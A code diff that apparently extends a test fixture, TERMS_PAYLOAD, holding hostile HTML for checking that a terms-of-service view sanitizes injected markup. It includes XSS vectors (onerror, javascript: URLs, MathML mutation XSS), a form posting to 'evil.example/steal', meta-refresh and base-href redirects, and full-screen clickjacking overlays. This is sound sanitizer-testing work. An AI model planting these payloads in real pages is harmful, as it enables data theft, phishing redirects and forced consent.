@@ -23,7 +23,15 @@ export const TERMS_PAYLOAD =
   '<img src="x-missing.png" onerror="window.__termsOnerrorRan = true" alt="">' +
   '<iframe src="javascript:parent.__termsFrameRan = true"></iframe>' +
   '<a href="javascript:window.__termsLinkRan = true">click me</a>' +
-  '<form action="https://evil.example/steal"><input name="q"><button>Send</button></form>';
+  '<form action="https://evil.example/steal"><input name="q"><button>Send</button></form>' +
+  '<style>button{display:none!important}</style>' +
+  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Agree to continue</div>' +
+  '<div class="route-popup loading-overlay" id="root">covering by the app\'s own classes</div>' +
+  '<textarea>t</textarea><select><option>o</option></select>' +
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/"><base href="https://evil.example/">' +
+  '<link rel="stylesheet" href="https://evil.example/x.css">' +
+  '<svg width="9999" height="9999" style="position:fixed;top:0;left:0"><a href="https://evil.example/"><rect width="100%" height="100%"/></a></svg>' +
+  '<math><mtext><table><mglyph><style><img src=x onerror="window.__termsMathRan = true"></style></mglyph></table></mtext></math>';
 
 interface ProfileData {
   /** Users whose agreement differs from the default (seeded: agreed; others: not). */
